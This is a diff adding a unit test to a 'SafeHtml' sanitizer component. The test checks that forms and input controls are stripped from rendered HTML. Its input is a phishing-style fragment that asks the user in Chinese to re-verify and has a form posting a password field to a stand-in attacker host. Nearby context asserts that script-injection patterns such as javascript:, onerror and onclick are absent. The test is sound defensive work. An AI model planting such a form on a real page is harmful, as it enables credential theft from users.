@@ -33,6 +33,15 @@ describe('SafeHtml', () => {
     expect(el.innerHTML).not.toMatch(/javascript:|onerror|onclick|__owned/i)
   })
 
+  it('drops forms and their controls, so no prompt for a password can be drawn', () => {
+    const el = render(
+      '<p>请重新验证</p><form action="https://evil.example/x"><input type="password" name="p"><button>确定</button>' +
+        '<textarea></textarea><select><option>1</option></select></form>',
+    )
+    expect(el.querySelector('form, input, button, textarea, select')).toBeNull()
+    expect(el.querySelector('p')?.textContent).toBe('请重新验证')
+  })
+
   it('makes links open in a new window without an opener or referrer', () => {
     const el = render('<p><a href="https://www.example.com/terms" target="_self" rel="opener">细则</a></p>')
     const a = el.querySelector('a')
